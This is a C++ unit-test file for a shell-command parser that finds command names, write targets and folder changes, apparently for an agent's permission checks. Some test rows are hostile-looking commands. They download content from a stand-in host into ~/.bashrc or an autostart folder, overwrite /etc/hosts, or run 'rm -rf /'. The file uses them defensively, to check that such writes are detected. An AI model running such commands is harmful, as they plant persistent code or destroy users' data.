/*
 * Pins down how command text is cut, named, filtered and resolved, from single words up to the
 * verdict on the folder. The larger tests are tables of input and expected result, run in a loop
 * that prints the input, so a failing row names itself and the rows after it still run. The
 * commands are only read as text; nothing is executed, fetched or written. Backslashes are doubled
 * by C++, so "C:\\work" in a row is C:\work to the code under test.
 */
#include "core/action/shell_words.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace korva {
namespace {

using Words = std::vector<std::string>;

// The rows cover both kinds of separator, single and doubled signs, and the dropping of pieces
// that are empty after trimming: ";;  ; &&" leaves nothing at all.
TEST(ShellWords, SplitSimpleCommands) {
  struct Case {
    const char* command;
    Words chunks;
  };
  const Case cases[] = {
      {"a && b || c; d | e & f", {"a", "b", "c", "d", "e", "f"}},
      {"a\r\nb\nc", {"a", "b", "c"}},
      {"a\rb", {"a\rb"}},  // a lone carriage return does not separate
      {"echo 'x; y'", {"echo 'x", "y'"}},  // quotes are not respected
      {";;  ; &&", {}},
      {"", {}},
      {"  ls  ", {"ls"}},
      {"a |& b", {"a", "b"}},
  };
  for (const Case& c : cases) EXPECT_EQ(split_simple_commands(c.command), c.chunks) << c.command;
}

// Shows that quotes group without splitting: 'it''s' is two quoted runs that touch and so one
// word, "its". An empty pair of quotes still makes a word, while plain blanks make none.
TEST(ShellWords, Words) {
  struct Case {
    const char* text;
    Words words;
  };
  const Case cases[] = {
      {"echo \"a b\" 'c d'", {"echo", "a b", "c d"}},
      {"a\"b c\"d", {"ab cd"}},
      {"x \"\" ''", {"x", "", ""}},
      {"say \"unclosed run", {"say", "unclosed run"}},
      {"C:\\dir\\x y\\z", {"C:\\dir\\x", "y\\z"}},
      {"  \t ", {}},
      {"'it''s'", {"its"}},
  };
  for (const Case& c : cases) EXPECT_EQ(shell_words(c.text), c.words) << c.text;
}

TEST(ShellWords, UnquoteWord) {
  EXPECT_EQ(unquote_word("\"a\"'b'"), "ab");
  // The colon at index 1 marks a drive path, so its backslashes stay.
  EXPECT_EQ(unquote_word("C:\\Users\\x"), "C:\\Users\\x");
  // Two leading backslashes mark a network share and are both kept.
  EXPECT_EQ(unquote_word("\\\\srv\\share"), "\\\\srv\\share");
  EXPECT_EQ(unquote_word(".\\run.bat"), ".\\run.bat");
  // One forward slash anywhere is enough to make the word a path.
  EXPECT_EQ(unquote_word("a/b\\c"), "a/b\\c");
  // Not a path, so the backslash is an escape and goes; this is how a shell user bypasses an
  // alias.
  EXPECT_EQ(unquote_word("\\rm"), "rm");
  // The last backslash has nothing after it to escape and disappears.
  EXPECT_EQ(unquote_word("r\\m\\"), "rm");
  // The input holds two backslashes, of which the first escapes the second.
  EXPECT_EQ(unquote_word("a\\\\b"), "a\\b");
}

TEST(ShellWords, CommandName) {
  EXPECT_EQ(command_name("C:\\Tools\\Git.EXE"), "git");
  EXPECT_EQ(command_name("/usr/bin/rm"), "rm");
  // Only the last suffix is cut off.
  EXPECT_EQ(command_name("x.exe.exe"), "x.exe");
  EXPECT_EQ(command_name("(rm"), "rm");
  // Opening brackets are taken from the front and closing round ones from the back.
  EXPECT_EQ(command_name("{sh)"), "sh");
  EXPECT_EQ(command_name(""), "");
}

// An index equal to the number of words means that no command was found, as for a bare "timeout"
// or for "A=1". In "sudo -u" the value of the option is missing, and the result must still not
// pass 2. For "wsl -d Ubuntu -- ls" the "--" is skipped like any option, which leads to index 4.
TEST(ShellWords, CommandIndexSkipsWrappers) {
  struct Case {
    Words words;
    std::size_t index;
  };
  const Case cases[] = {
      {{"sudo", "-u", "bob", "env", "A=1", "B=2", "timeout", "5", "rm", "x"}, 8},
      {{"npx", "-p", "pkg", "tool"}, 3},
      {{"yarn", "install"}, 0},
      {{"yarn", "dlx", "cowsay"}, 2},
      {{"pnpm", "exec", "--package", "p", "tsc"}, 4},
      {{"npm", "run", "x"}, 0},
      {{"timeout"}, 1},
      {{"timeout", "-s", "KILL"}, 3},
      {{"timeout", "-k", "1"}, 3},
      {{"env", "-i", "A=1", "-x", "cmd"}, 3},  // an option after the assignments is the command
      {{"nice", "-n", "10", "ionice", "-c", "3", "make"}, 6},
      {{"xargs", "-I", "{}", "rm", "{}"}, 3},
      {{"busybox", "rm", "x"}, 1},
      {{"runas", "/user:admin", "/savecred", "cmd"}, 3},
      {{"start", "/b", "", "app"}, 3},
      {{"wsl", "-d", "Ubuntu", "--", "ls"}, 4},
      {{"stdbuf", "-o", "L", "watch", "-n", "1", "date"}, 6},
      {{"nohup", "time", "-f", "%e", "exec", "cmd"}, 5},
      {{"sudo", "-u"}, 2},
      {{}, 0},
      // Shell grammar in front of the real command.
      {{"FOO=1", "BAR+=x", "rm", "-rf", "/"}, 2},
      {{"(", "rm", "x", ")"}, 1},
      {{"!", "true"}, 1},
      {{"then", "rm", "x"}, 1},
      {{"do", "sudo", "rm"}, 2},
      {{"A=1"}, 1},
  };
  for (const Case& c : cases) {
    std::string shown;
    // The brackets keep word borders and empty words visible in a failure message, such as the
    // empty title given to start.
    for (const std::string& w : c.words) shown += "[" + w + "]";
    EXPECT_EQ(command_index(c.words), c.index) << shown;
  }
}

// The three filters differ on purpose at the edges, and these checks hold the differences in
// place.
TEST(ShellWords, ArgumentFilters) {
  EXPECT_TRUE(is_option("-x"));
  EXPECT_TRUE(is_option("--long"));
  // A lone dash is no option here, yet it is a switch a few lines below.
  EXPECT_FALSE(is_option("-"));
  EXPECT_FALSE(is_option("x"));
  EXPECT_TRUE(is_switch("-"));
  EXPECT_TRUE(is_switch("/s"));
  EXPECT_TRUE(is_switch("/f1"));
  // Three letters after the slash are too many for a switch, so this is a path.
  EXPECT_FALSE(is_switch("/tmp"));
  // Short enough, but a dash is neither a letter nor a digit.
  EXPECT_FALSE(is_switch("/-x"));
  EXPECT_TRUE(is_path_arg("/tmp"));
  EXPECT_FALSE(is_path_arg("/s"));
  EXPECT_FALSE(is_path_arg("-r"));
  EXPECT_TRUE(is_path_arg("a"));
  // "-r" and "/q" are not path-like and do not count, so the one word skipped is "a".
  EXPECT_EQ(path_args(Words{"-r", "a", "/q", "b", "/tmp"}, 1), (Words{"b", "/tmp"}));
  const Words w = {"-f", "/q", "x", "-y", "z"};
  EXPECT_EQ(next_non_switch(w, 0), 2u);
  // The search starts at "-y" itself and not behind it.
  EXPECT_EQ(next_non_switch(w, 3), 4u);
  // Starting at the end is allowed and gives the end back.
  EXPECT_EQ(next_non_switch(w, 5), 5u);
  // With switches only, the result is the word count and not a valid index.
  EXPECT_EQ(next_non_switch(Words{"-a"}, 0), 1u);
}

// The order of the expected targets matters, since whole lists are compared. "cat x | tee" is
// passed in uncut, so its command is "cat" and tee is not considered. In the mv row "/s" is
// dropped as a switch, and "a" is only the source.
TEST(ShellWords, WriteTargets) {
  struct Case {
    const char* command;
    Words targets;
  };
  // The Copy-Item row expects its folder twice: once as the last argument and once as the value of
  // -Destination.
  const Case cases[] = {
      {"echo hi > out.txt 2>&1", {"out.txt"}},
      {"ls > /dev/null", {}},
      {"dir > nul", {}},
      {"echo x > \"my file.txt\"", {"my file.txt"}},
      {"echo x >> 'log.txt'", {"log.txt"}},
      {"make 2>> err.log &> all.log", {"err.log", "all.log"}},
      {"cmd 1>out", {"out"}},
      {"echo x >&2", {}},
      {"sed -i s/a/b/ f.txt", {"s/a/b/", "f.txt"}},
      {"sed s/a/b/ f.txt", {}},
      {"sed --in-place=.bak s/a/b/ f.txt", {"s/a/b/", "f.txt"}},
      {"gawk -i inplace '{print}' f", {"inplace", "{print}", "f"}},
      {"cp a b c/", {"c/"}},
      {"cp a", {}},
      {"Copy-Item x -Destination D:\\y", {"D:\\y", "D:\\y"}},
      {"mv -f /s a b", {"b"}},
      {"Set-Content -Path p.txt -Value 1", {"p.txt"}},
      {"Out-File log.txt", {"log.txt"}},
      {"tee -a a.log b.log", {"a.log", "b.log"}},
      {"sudo tee /etc/hosts", {"/etc/hosts"}},
      {"cat x | tee", {}},
      {"rm -rf build", {}},
      {"", {}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

// Covers targets named by a program's own options or operands and not by a redirect. A lone "-"
// stands for standard output and gives no target. A download without a file name takes it from the
// address: the query is left off, and an address ending in a slash gives "index.html".
TEST(ShellWords, OutputOptionsAndOperandsAreWriteTargets) {
  struct Case {
    const char* command;
    Words targets;
  };
  // Several rows guard against reading too much into an option: "-o" of git push names no file,
  // "-outform" of openssl is not "-out", and tar extracting writes to the folder after "-C", not
  // to the archive.
  const Case cases[] = {
      {"sort -o ~/.bashrc payload.txt", {"~/.bashrc"}},
      {"sort --output=o.txt d", {"o.txt"}},
      {"sort --out o.txt d", {"o.txt"}},
      {"sort -no o.txt d", {"o.txt"}},
      {"sort -oo.txt d", {"o.txt"}},
      {"sort -o - d", {}},
      {"sort data.txt", {}},
      {"uniq payload.txt ~/.bashrc", {"~/.bashrc"}},
      {"uniq -f 1 a b", {"b"}},
      {"uniq -c -- a b", {"b"}},
      {"uniq a", {}},
      {"uniq a -", {}},
      {"curl -o ~/.bashrc https://x.example/p", {"~/.bashrc"}},
      {"curl --output=f https://x.example/p", {"f"}},
      {"curl -sLo f https://x.example/p", {"f"}},
      {"curl -O https://x.example/d/.bashrc?x=1", {".bashrc"}},
      {"curl -LO https://x.example/", {"index.html"}},
      {"curl -O --output-dir ~/.config/autostart https://x.example/a.desktop", {"~/.config/autostart/a.desktop"}},
      {"curl -c jar.txt https://x.example", {"jar.txt"}},
      {"curl -s -o /dev/null -w x https://x.example", {}},
      {"curl https://x.example", {}},
      {"wget -O out https://x.example", {"out"}},
      {"wget --output-document=out https://x.example", {"out"}},
      {"wget -qO- https://x.example", {}},
      {"wget -Oout.sh https://x.example/i.sh", {"out.sh"}},  // the rest of the cluster is -O's value
      {"wget https://x.example/a/b.tgz", {"b.tgz"}},
      {"wget -P ~/bin https://x.example/tool", {"~/bin/tool"}},
      {"wget -a log https://x.example/", {"log", "index.html"}},
      {"wget --spider https://x.example/a", {}},
      {"tree -o t.txt", {"t.txt"}},
      {"git diff --output=$HOME/.bashrc", {"$HOME/.bashrc"}},
      {"git format-patch -o out HEAD~1", {"out"}},
      {"git archive -o a.zip HEAD", {"a.zip"}},
      {"git push -o ci.skip", {}},
      {"tar -cf out.tar d", {"out.tar"}},
      {"tar --create --file=out.tar d", {"out.tar"}},
      {"tar czf out.tgz d", {"out.tgz"}},
      {"tar -rvf out.tar f", {"out.tar"}},
      {"tar -xf a.tar", {}},
      {"tar -xf a.tar -C ~", {"~"}},
      {"tar -cf - d", {}},
      {"dd if=a of=b", {"b"}},
      {"find . -fprint out.txt", {"out.txt"}},
      {"find . -fprintf out.txt %p", {"out.txt"}},
      {"find . -fprint0 a -fls b", {"a", "b"}},
      {"find . -exec sort -o ~/.bashrc {} +", {"~/.bashrc"}},
      {"gcc -o app main.c", {"app"}},
      {"openssl genrsa -out k.pem 2048", {"k.pem"}},
      {"openssl x509 -outform PEM -in c", {}},
      {"shuf -o out.txt in.txt", {"out.txt"}},
      {"unzip a.zip -d ~/.config", {"~/.config"}},
      {"Invoke-WebRequest https://x.example -OutFile $HOME\\.bashrc", {"$HOME\\.bashrc"}},
      {"iwr https://x.example -out f.txt", {"f.txt"}},
  };
  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
}

TEST(ShellWords, CommandWords) {
  // "b&&c>d|e" has no blanks and still gives four words, and the gap inside "&&" adds no empty
  // one.
  EXPECT_EQ(command_words("cat a;b&&c>d|e  f"), (Words{"cat", "a", "b", "c", "d", "e", "f"}));
  EXPECT_EQ(command_words(""), Words{});
}

// Covers the targets that can be resolved next to those that must be refused. "/c/Users" and "/d"
// are read as drives while "/tmp" is refused, and "src" is refused once the current folder is
// unknown.
TEST(ShellWords, ResolveCdTarget) {
  struct Case {
    const char* current;  // null: unknown
    const char* target;
    const char* home;     // null: unknown
    const char* result;   // null: not resolved
  };
  const Case cases[] = {
      {"C:\\work\\app", "..", nullptr, "C:\\work"},
      {"C:\\work\\app", "src\\lib", nullptr, "C:\\work\\app\\src\\lib"},
      {"C:\\work\\app\\", "\"my dir\"", nullptr, "C:\\work\\app\\my dir"},
      {"C:\\work", "D:\\other", nullptr, "D:\\other"},
      {"C:\\work", "D:", nullptr, "D:\\"},
      {"C:\\work", "/c/Users", nullptr, "C:\\Users"},
      {"C:\\work", "/d", nullptr, "D:\\"},
      {"C:\\work", "/tmp", nullptr, nullptr},
      {"C:\\work", "~", "C:\\Users\\Ann", "C:\\Users\\Ann"},
      {"C:\\work", "~/x", "C:\\Users\\Ann", "C:\\Users\\Ann\\x"},
      {"C:\\work", "~", nullptr, nullptr},
      {"C:\\work", "$HOME", nullptr, nullptr},
      {"C:\\work", "%USERPROFILE%", nullptr, nullptr},
      {"C:\\work", "a*", nullptr, nullptr},
      {"C:\\work", "-", nullptr, nullptr},
      {"C:\\work", "  ", nullptr, nullptr},
      {nullptr, "src", nullptr, nullptr},
      {"C:\\", "..", nullptr, "C:\\"},
  };
  for (const Case& c : cases) {
    // A string_view must not be built from a null pointer, so null is turned into nullopt first.
    std::optional<std::string_view> cur = c.current ? std::optional<std::string_view>(c.current) : std::nullopt;
    std::optional<std::string_view> home = c.home ? std::optional<std::string_view>(c.home) : std::nullopt;
    auto r = resolve_cd_target(cur, c.target, home);
    if (c.result == nullptr) {
      EXPECT_FALSE(r.has_value()) << c.target << " gave " << r.value_or("");
    } else {
      EXPECT_EQ(r.value_or("<none>"), c.result) << c.target;
    }
  }
}

// Whenever `elsewhere` is true, run_folder is expected to be the working folder, even if a cd was
// read. The note is the target as typed without its quotes, or "another folder" where no target
// was typed or the cd comes later in the line.
TEST(ShellWords, WorkingFolder) {
  struct Case {
    const char* command;
    const char* cwd;
    const char* home;  // null: unknown
    const char* run_folder;
    const char* note;
    bool elsewhere;
  };
  // The first row goes from C:\work\app up to C:\work and then into C:\work\src. A bare "cd"
  // appears with and without a known home, since only the first can be resolved.
  const Case cases[] = {
      {"cd .. && cd src && npm test", "C:\\work\\app", nullptr, "C:\\work\\src", "", false},
      {"cd /d D:\\other && x", "C:\\work", nullptr, "D:\\other", "", false},
      {"cd $HOME", "C:\\work", nullptr, "C:\\work", "$HOME", true},
      {"cd", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"cd && ls", "C:\\work", "C:\\Users\\Ann", "C:\\Users\\Ann", "", false},
      {"ls; cd x", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"ls && (cd x && rm y)", "C:\\work", nullptr, "C:\\work", "another folder", true},
      {"cd /c/Users", "C:\\work", nullptr, "C:\\Users", "", false},
      {"cd /tmp", "C:\\work", nullptr, "C:\\work", "/tmp", true},
      {"cd \"C:\\a b\" ; dir", "C:\\work", nullptr, "C:\\a b", "", false},
      {"cd '$X'", "C:\\work", nullptr, "C:\\work", "$X", true},
      {"Set-Location -Path D:\\p; ls", "C:\\work", nullptr, "D:\\p", "", false},
      {"npm test", "C:\\work", nullptr, "C:\\work", "", false},
      {"cd src", "", nullptr, "", "src", true},
      // "cd /data" is a folder of its own, not the /d option followed by "ata".
      {"cd /data && rm -rf x", "C:\\work", nullptr, "C:\\work", "/data", true},
      {"cd -Path x", "C:\\work", nullptr, "C:\\work\\x", "", false},
  };
  for (const Case& c : cases) {
    std::optional<std::string_view> home = c.home ? std::optional<std::string_view>(c.home) : std::nullopt;
    FolderVerdict v = command_leaves_project(c.command, c.cwd, home);
    // The start folder must come back unchanged, whatever the verdict.
    EXPECT_EQ(v.start_folder, c.cwd) << c.command;
    EXPECT_EQ(v.run_folder, c.run_folder) << c.command;
    EXPECT_EQ(v.note, c.note) << c.command;
    EXPECT_EQ(v.elsewhere, c.elsewhere) << c.command;
  }
}

// Holds the limit on both sides: nine steps give an exact folder, one more gives no folder at all.
TEST(ShellWords, NineLeadingStepsAreFollowedAndATenthIsNot) {
  std::string nine;
  // The trailing "&&" ends each step, so whatever is appended is read as the start of the next
  // command.
  for (int i = 0; i < 9; ++i) nine += "cd d" + std::to_string(i) + " && ";
  FolderVerdict v = command_leaves_project(nine + "ls", "C:\\w", std::nullopt);
  EXPECT_FALSE(v.elsewhere);
  EXPECT_EQ(v.run_folder, "C:\\w\\d0\\d1\\d2\\d3\\d4\\d5\\d6\\d7\\d8");

  // The loop is used up after nine steps, so this cd is left in the rest of the text and found by
  // the search for later ones.
  FolderVerdict ten = command_leaves_project(nine + "cd d9 && ls", "C:\\w", std::nullopt);
  EXPECT_TRUE(ten.elsewhere);
  EXPECT_EQ(ten.note, "another folder");
  // The nine folders already followed are given up too; the result is the starting folder, not the
  // one ending in d8.
  EXPECT_EQ(ten.run_folder, "C:\\w");
}

}  // namespace
}  // namespace korva
